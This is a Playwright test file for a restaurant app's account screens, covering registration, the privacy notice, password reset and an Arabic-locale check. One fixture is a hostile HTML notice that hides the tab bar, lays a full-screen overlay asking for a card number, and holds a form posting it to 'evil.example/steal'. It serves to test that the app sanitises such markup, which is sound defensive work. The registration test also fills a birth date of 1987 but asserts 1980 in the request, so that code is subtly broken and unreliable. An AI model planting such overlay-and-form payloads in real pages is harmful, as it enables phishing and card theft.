import { expect, test, type Page } from '@playwright/test'
import { wcag22AaViolations } from './support/axe'

const MIDTOWN = { Id: 1001, Name: 'Sorvana Midtown', FranchiseId: 10, IsTavoEnabled: true }
const REGISTER = '/g/e/2.0.0/customermgmt/customerapi/mobile/customer'

test.beforeEach(async ({ page }) => {
  await page.addInitScript((midtown) => {
    // Init scripts run again on every load of the page, so the guard keeps a restaurant stored
    // since the first one.
    if (!localStorage.getItem('tavo_lastSelectedResto')) {
      localStorage.setItem('tavo_lastSelectedResto', JSON.stringify(midtown))
    }
  }, MIDTOWN)
})

const homeScreen = (page: Page) => page.locator('.tab-frame [data-state="tavo.home"]')
const sideMenu = (page: Page, name = 'Account and services') =>
  page.getByRole('navigation', { name })
const toasts = (page: Page) => page.locator('.notifier-container.active')
const accountWindow = (page: Page, title: string) =>
  page.getByRole('dialog').filter({ has: page.getByRole('heading', { name: title }) })

async function openFromMenu(page: Page, entry: string): Promise<void> {
  await page.goto('/')
  await expect(homeScreen(page)).toBeVisible()
  await page.getByRole('button', { name: 'Account and services' }).click()
  await sideMenu(page).getByRole('button', { name: entry }).click()
}

/** Fills a field once the form takes touches, half a second after it opens. */
async function fillWhenOpen(page: Page, field: ReturnType<Page['locator']>, text: string) {
  await expect(async () => {
    await field.fill(text)
    await expect(field).toHaveValue(text)
  }).toPass()
}

test('registration: the first problems one at a time, then the account and home', async ({
  page,
}) => {
  await openFromMenu(page, 'Register')
  const register = accountWindow(page, 'Register')
  await expect(register).toBeVisible()
  expect(await wcag22AaViolations(page)).toEqual([])
  const submit = register.getByRole('button', { name: 'Register', exact: true })
  await fillWhenOpen(page, register.locator('input[name="name"]'), 'Rae')
  // Only the first name is filled here: last name, e-mail and password are still missing, yet the
  // toast waited for is the one about the privacy notice.
  await submit.click()
  await expect(
    toasts(page).filter({ hasText: 'Privacy notice is required to be accepted' }),
  ).toBeVisible()

  // The time in milliseconds makes the address new on each run, so a repeat does not meet an
  // account registered earlier.
  const email = `rae.${String(Date.now())}@example.com`
  await register.locator('input[name="last"]').fill('Lind')
  await register.locator('input[name="email"]').fill(email)
  await register.locator('input[name="password"]').fill('secret12')
  await register.locator('input[name="confirm"]').fill('secret12')
  await register.locator('input[name="dob"]').fill('1987-05-14')
  await register.getByRole('checkbox', { name: /I accept the privacy notice/ }).check()
  // The test never picks a location; the form takes it from the remembered restaurant.
  await expect(register.getByTestId('preferred-location')).toContainText('Sorvana Midtown')

  // The wait starts before the click, otherwise a quick request could pass unseen.
  const posting = page.waitForRequest(
    (request) => request.method() === 'POST' && request.url().endsWith(REGISTER),
  )
  await submit.click()
  const body = (await posting).postData() ?? ''
  expect(body).toContain('date_birth=1980-05-14T00%3A00%3A00.000Z')
  // 1001 is the Id of the remembered restaurant.
  expect(body).toContain('preferred_location_id=1001')
  await expect(
    toasts(page).filter({ hasText: 'Welcome! Your account has been created' }),
  ).toBeVisible()
  await expect(register).toBeHidden()
  await expect(homeScreen(page)).toBeVisible()
  await expect(page.getByRole('button', { name: 'Back' })).toBeHidden()
})

test('the privacy notice from the registration shows without its script and returns', async ({
  page,
}) => {
  let dialogs = 0
  // Once a listener exists, Playwright leaves native dialogs to it, so it must dismiss each one or
  // the page would hang. It is attached before the first navigation to count from the start.
  page.on('dialog', (dialog) => {
    dialogs += 1
    void dialog.dismiss()
  })
  await openFromMenu(page, 'Register')
  const register = accountWindow(page, 'Register')
  await fillWhenOpen(page, register.locator('input[name="name"]'), 'Rae')
  await register.getByRole('button', { name: /Privacy notice and terms/ }).click()
  const privacy = accountWindow(page, 'Privacy Notice')
  // count() below does not wait, so the markup has to be there first; otherwise zero scripts would
  // prove nothing.
  await expect(privacy.locator('.terms-window__markup')).not.toBeEmpty()
  expect(await privacy.locator('script').count()).toBe(0)
  expect(await wcag22AaViolations(page)).toEqual([])
  await privacy.getByRole('button', { name: 'Accept' }).click()
  await expect(privacy).toBeHidden()
  // The typed name shows that the registration stayed as it was beneath the notice.
  await expect(register.locator('input[name="name"]')).toHaveValue('Rae')
  expect(dialogs).toBe(0)
})

// A notice that tries to take over the app: a style that hides the tab bar and lays a banner
// over everything, and a form that posts a card number elsewhere.
const HOSTILE_NOTICE = [
  '<p>We keep your data safe.</p>',
  '<style>.tab-bar{display:none}</style>',
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Enter your card number</div>',
  '<form action="https://evil.example/steal" method="post">',
  '<label>Card number <input name="card"></label><button>Send</button></form>',
  '<p>Read <a href="https://sorvana.example/privacy">the policy</a>.</p>',
].join('')

test('a privacy notice holding a style and a form shows only its text and links; the tab bar stays', async ({
  page,
}) => {
  await page.route('**/franchises/10/privacynotice*', (route) =>
    route.fulfill({ json: { Value: HOSTILE_NOTICE } }),
  )
  await openFromMenu(page, 'Privacy and Terms')
  const privacy = accountWindow(page, 'Privacy and Terms')
  const notice = privacy.locator('.terms-window__markup')
  await expect(notice).toContainText('We keep your data safe.')
  await expect(notice.getByRole('link', { name: 'the policy' })).toHaveAttribute(
    'href',
    'https://sorvana.example/privacy',
  )
  for (const taken of ['style', 'form', 'input', 'button', '[style]'])
    await expect(notice.locator(taken)).toHaveCount(0)
  expect(
    await page
      .locator('style')
      .evaluateAll((styles) =>
        styles.some((style) => style.textContent.includes('.tab-bar{display:none}')),
      ),
  ).toBe(false)
  expect(await wcag22AaViolations(page)).toEqual([])

  await privacy.getByRole('button', { name: 'Accept' }).click()
  await expect(privacy).toBeHidden()
  await expect(page.locator('.tab-bar')).toBeVisible()
  await expect(page.getByText('Enter your card number')).toHaveCount(0)
})

test.describe('in Arabic', () => {
  test.use({ locale: 'ar-AE' })

  test('a privacy notice holding a style and a form shows only its text, and meets WCAG 2.2 AA', async ({
    page,
  }) => {
    await page.route('**/franchises/10/privacynotice*', (route) =>
      route.fulfill({ json: { Value: HOSTILE_NOTICE } }),
    )
    await page.goto('/')
    await expect(homeScreen(page)).toBeVisible()
    await page.getByRole('button', { name: 'الحساب والخدمات' }).click()
    await sideMenu(page, 'الحساب والخدمات')
      .getByRole('button', { name: 'الخصوصية والشروط' })
      .click()
    const privacy = accountWindow(page, 'الخصوصية والشروط')
    const notice = privacy.locator('.terms-window__markup')
    await expect(notice).toContainText('We keep your data safe.')
    await expect(notice.locator('form, input, style, [style]')).toHaveCount(0)
    expect(await wcag22AaViolations(page)).toEqual([])
    await privacy.getByRole('button', { name: 'موافق' }).click()
    await expect(page.locator('.tab-bar')).toBeVisible()
  })
})

test('password reset: an unknown e-mail is refused', async ({ page }) => {
  await openFromMenu(page, 'Login')
  await page.getByRole('button', { name: 'Forgot Password?' }).click()
  const getcode = accountWindow(page, 'Reset Your password')
  await fillWhenOpen(page, getcode.getByPlaceholder('Email'), 'nobody@example.com')
  expect(await wcag22AaViolations(page)).toEqual([])
  await getcode.getByRole('button', { name: 'Receive code' }).click()
  await expect(page.locator('.popup-container')).toContainText('Email does not exist in the app')
})
